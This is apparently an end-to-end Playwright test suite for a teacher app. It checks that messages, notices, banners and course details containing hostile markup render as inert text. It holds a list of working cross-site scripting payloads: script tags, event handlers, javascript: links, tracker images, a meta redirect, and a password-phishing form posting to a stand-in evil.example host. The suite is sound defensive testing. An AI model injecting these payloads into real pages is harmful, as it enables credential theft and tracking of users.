import { beforeAll, describe, expect, it } from 'vitest';
import type { BrowserContext, Frame, Page } from 'playwright-core';
import { mkdirSync } from 'node:fs';
import { deviceContext, expectPolicyReports, pastTapBlock, useBrowser } from '../support/browser.ts';
import type { RunningServer } from '../support/server.ts';
import { fileServer } from '../support/file-server.ts';
import { answerDialog, api as apiOf, DEMO_TEACHER, frameNamed, screenshot, shown, startSignedIn, windowStack } from './support.ts';
import { useDemoSession } from '../support/session.ts';

// Markup a peer or a tampered record might carry, every way of running, styling, asking, framing
// and fetching at once. Each piece calls into the host page's record when it runs.
const HOSTILE = [
  '<script>top.__hits.push("script")</script>',
  '<img src="x" onerror="top.__hits.push(\'onerror\')">',
  '<svg><animate onbegin="top.__hits.push(\'svg\')" attributeName="x" dur="1s"></animate></svg>',
  '<style>body{display:none!important}*{background:red!important}</style>',
  '<div class="cover" style="position:fixed;inset:0;background:red;z-index:99">遮罩</div>',
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="密码"><button>官方客服</button></form>',
  '<img src="https://tracker.example/pixel.gif">',
  '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x.swf"></object>',
  '<a href="javascript:top.__hits.push(\'href\')" target="_top">点这里</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
].join('');

/** What may never appear in what a page drew from such markup. */
const ACTIVE = 'script, style, iframe, object, embed, form, input, button, textarea, meta, link, base, svg, [style], [onerror], [onbegin], [target]';

const ARTIFACTS = 'e2e/artifacts/journeys';
const browser = useBrowser();
let server: RunningServer;
const demo = useDemoSession();
beforeAll(async () => {
  mkdirSync(ARTIFACTS, { recursive: true });
  // The file's own server: the journey writes hostile messages into the demo teacher's conversations.
  server = fileServer();
});

const api = (path: string, form: Record<string, string>) => apiOf(path, form, 'POST', server.baseURL);

interface Watched {
  context: BrowserContext;
  page: Page;
  /** Addresses of other hosts that any frame asked for. */
  foreign: string[];
  /** Addresses of other hosts that any frame was moved to. */
  away: string[];
  hits(): Promise<unknown[]>;
}

/** A signed-in device whose every request and frame move is watched. */
async function watchedDevice(): Promise<Watched> {
  const context = await deviceContext(browser, { baseURL: server.baseURL });
  // The browser refuses the markup's inline handlers while the cleaner parses it, before they are
  // removed, and says so; that refusal is the page's policy at work, not a page breaking it.
  expectPolicyReports(context, /inline event handler/);
  const own = new URL(server.baseURL).origin;
  const foreign: string[] = [];
  const away: string[] = [];
  const outside = (address: string) => /^(https?|wss?):/.test(address) && new URL(address).origin !== own;
  context.on('request', (request) => {
    if (outside(request.url())) foreign.push(request.url());
  });
  await context.addInitScript(() => {
    if (window === window.top) (window as unknown as { __hits: unknown[] }).__hits = [];
  });
  const page = await context.newPage();
  page.on('framenavigated', (frame) => {
    if (outside(frame.url())) away.push(frame.url());
  });
  await page.goto('/host/?system=ios');
  await frameNamed(page, 'root');
  await startSignedIn(page, demo);
  return { context, page, foreign, away, hits: () => page.evaluate(() => (window as unknown as { __hits: unknown[] }).__hits) };
}

/** Nothing of the markup ran or moved anything, and no frame asked another host for anything. */
async function nothingHappened(device: Watched): Promise<void> {
  expect(await device.hits()).toEqual([]);
  expect(device.foreign).toEqual([]);
  expect(device.away).toEqual([]);
  expect(new URL(device.page.url()).pathname).toBe('/host/');
}

/** The page is still drawn: no style of the markup reached it. */
async function notRestyled(frame: Frame): Promise<void> {
  const look = await frame.evaluate(() => ({ display: getComputedStyle(document.body).display, background: getComputedStyle(document.body).backgroundColor }));
  expect(look.display).not.toBe('none');
  expect(look.background).not.toBe('rgb(255, 0, 0)');
}

describe('hostile markup on every path to a teacher\'s screen', () => {
  it('home texts and tips, banner entries and a pushed notice run, style, ask, frame and fetch nothing', async () => {
    const device = await watchedDevice();
    const { page, context } = device;
    const own = new URL(server.baseURL).origin;
    await context.route('**/teacherapp/index?**', async (route) => {
      const response = await route.fetch();
      const home = (await response.json()) as { data: Record<string, unknown> & { order_info: Record<string, Record<string, string>>; break_time: Record<string, string> } };
      for (const module of Object.values(home.data.order_info)) module.desc = `${HOSTILE}可见说明`;
      home.data.break_time.desc = `${HOSTILE}可见假期`;
      home.data.tips = `${HOSTILE}<p>可见提示</p><a id="tipLink" href="${own}/media/welcome.html">查看详情</a>`;
      home.data.banner = [
        { img: 'https://tracker.example/banner.png', source: { type: 'web', val: 'https://evil.example/', title: '外站' } },
        { img: '/media/banner-welcome.svg', source: { type: 'web', val: 'javascript:top.__hits.push("banner")', title: '脚本' } },
      ];
      await route.fulfill({ response, json: home });
    });
    await page.reload();
    await frameNamed(page, 'root');
    const body = await frameNamed(page, 'index_body');
    await expect.poll(() => body.textContent('#tips')).toContain('可见提示');
    const fields = '#firDesc, #secDesc, #thiDesc, #breakDesc, #tips';
    // What is left is the markup's text: the cover's words, the button's, the dead link's.
    expect(await body.locator(fields).allTextContents()).toEqual([
      ...Array.from({ length: 3 }, () => '遮罩官方客服点这里可见说明'),
      '遮罩官方客服点这里可见假期',
      '遮罩官方客服点这里可见提示查看详情',
    ]);
    expect(await body.locator(`:is(${fields}) :is(${ACTIVE})`).count()).toBe(0);
    expect(await body.locator(`:is(${fields}) img[src*="tracker"], :is(${fields}) a[href^="javascript"]`).count()).toBe(0);
    await notRestyled(body);
    await screenshot(page, `${ARTIFACTS}/hostile-home.png`);

    // Only the banner picture of our own server is shown; its script source opens nothing.
    const slides = body.locator('[data-picture-banner] .slide');
    await expect.poll(() => slides.count()).toBe(1);
    await pastTapBlock(page);
    await slides.first().click();
    // A link of the tips opens in the in-app browser; the home body stays where it is.
    await pastTapBlock(page);
    const welcome = page.waitForResponse((response) => response.url() === `${own}/media/welcome.html`);
    await body.click('#tipLink');
    await frameNamed(page, 'browser_v1_00_01');
    expect((await welcome).status()).toBe(200);
    expect(new URL(body.url()).pathname).toBe('/app/static/index/body.html');
    await expect.poll(() => windowStack(page)).toEqual(['root', expect.stringMatching(/browser/)]);

    // A notice whose texts are markup and whose address is a script: shown as text, opening nothing.
    await expect
      .poll(async () => {
        const sent = await api('/dev/push', { cellphone: DEMO_TEACHER, ty: 'ac', t: HOSTILE, u: 'javascript:top.__hits.push("push")', msg: `${HOSTILE}可见通知` });
        return Number((sent.data as { delivered?: number } | undefined)?.delivered) > 0;
      }, { timeout: 15000, interval: 1000 })
      .toBe(true);
    const dialog = page.locator('[role="alertdialog"], [role="dialog"]').last();
    await dialog.waitFor({ state: 'visible', timeout: 15000 });
    expect(await dialog.locator(`.dialog-msg :is(${ACTIVE}), .dialog-msg img`).count()).toBe(0);
    expect(await answerDialog(page, '前往')).toBe(`${HOSTILE}可见通知`);
    await expect.poll(() => windowStack(page)).toEqual(['root', expect.stringMatching(/browser/)]);
    await nothingHappened(device);
    await context.close();
  });

  it('a message and the name its sender claims show as text in the list and the chat', async () => {
    const device = await watchedDevice();
    const { page, context } = device;
    // The stand-in for the outside world stores the extra as given, as a tampered server would.
    const name = '<img src="https://tracker.example/n.png" onerror="top.__hits.push(\'name\')"><style>*{display:none}</style>官方客服';
    const extra = JSON.stringify({ name, img_dl: 'https://tracker.example/avatar.png', img_md5: 'evil' });
    expect((await api('/dev/im/send', { to: DEMO_TEACHER, text: `${HOSTILE}可见消息`, extra })).error).toBe(0);

    const root = await frameNamed(page, 'root');
    await pastTapBlock(page);
    await root.click('[data-tab="1"]');
    const list = await frameNamed(page, 'FG_message_body');
    await expect.poll(() => shown(page, 'FG_message_body')).toBe(true);
    const row = list.locator('.cvs-row', { hasText: '可见消息' });
    await row.waitFor({ state: 'visible', timeout: 15000 });
    expect(await row.locator('.cvs-name').textContent()).toBe(name);
    expect(await row.locator('.cvs-latest').textContent()).toBe(`${HOSTILE}可见消息`);
    expect(await row.locator(`.cvs-name *, .cvs-latest :is(${ACTIVE})`).count()).toBe(0);
    expect(await row.locator('img').evaluateAll((pictures) => pictures.map((picture) => picture.getAttribute('src') ?? ''))).toEqual([
      expect.not.stringContaining('tracker'),
    ]);
    await notRestyled(list);
    await screenshot(page, `${ARTIFACTS}/hostile-list.png`);

    await pastTapBlock(page);
    await row.click();
    await expect.poll(() => windowStack(page), { timeout: 15000 }).toEqual(['root', 'ABW_message_chat']);
    const chat = await frameNamed(page, 'message_chat');
    const received = chat.locator('.msg:not(.mine)', { hasText: '可见消息' });
    await received.waitFor({ state: 'visible', timeout: 10000 });
    expect(await received.locator('._content').textContent()).toBe(`${HOSTILE}可见消息`);
    expect(await chat.locator(`#msgList ._content :is(${ACTIVE})`).count()).toBe(0);
    expect(await chat.locator('#msgList img').evaluateAll((pictures) => pictures.filter((picture) => (picture.getAttribute('src') ?? '').includes('tracker')).length)).toBe(0);
    await notRestyled(chat);
    await expect.poll(() => shown(page, 'message_chat')).toBe(true);
    await screenshot(page, `${ARTIFACTS}/hostile-chat.png`);
    await nothingHappened(device);
    await context.close();
  });

  it('course descriptions and illustrated details show their markup cleaned', async () => {
    const device = await watchedDevice();
    const { page, context } = device;
    const content = JSON.stringify([
      { type: 'text', content: `${HOSTILE}可见详情` },
      { type: 'image', content: 'https://tracker.example/detail.png' },
    ]);
    const root = await frameNamed(page, 'root');
    await root.evaluate(
      ({ markup, content }) =>
        (window as unknown as { $$: { actBarWin(options: Record<string, unknown>): void } }).$$.actBarWin({
          module: 'course',
          name: 'coursedetails',
          configs: { type: 'RB', title: '发布课程', button: '' },
          pageParam: { title: '发布课程', data: { course_name: '钢琴', detail_json: [{ title: markup, text: markup, content }] } },
        }),
      { markup: HOSTILE, content },
    );
    const details = await frameNamed(page, 'course_coursedetails');
    const description = details.locator('.description').first();
    await description.waitFor({ state: 'visible', timeout: 15000 });
    expect(await description.locator('.title').textContent()).toBe(HOSTILE);
    expect(await details.locator(`.rows :is(${ACTIVE}), .rows img`).count()).toBe(0);
    await notRestyled(details);

    await pastTapBlock(page);
    await description.click();
    const editor = await frameNamed(page, 'me_imagetext');
    const text = editor.locator('#items .item-text').first();
    await text.waitFor({ state: 'visible', timeout: 15000 });
    expect(await text.textContent()).toContain('可见详情');
    expect(await editor.locator(`#items :is(${ACTIVE})`).count()).toBe(0);
    expect(await editor.locator('#items img[src*="tracker"]').count()).toBe(0);
    expect(await editor.locator('#items img.item-image').getAttribute('src')).toBeNull();
    await notRestyled(editor);
    await expect.poll(() => shown(page, 'me_imagetext')).toBe(true);
    await screenshot(page, `${ARTIFACTS}/hostile-detail.png`);
    await nothingHappened(device);
    await context.close();
  });
});
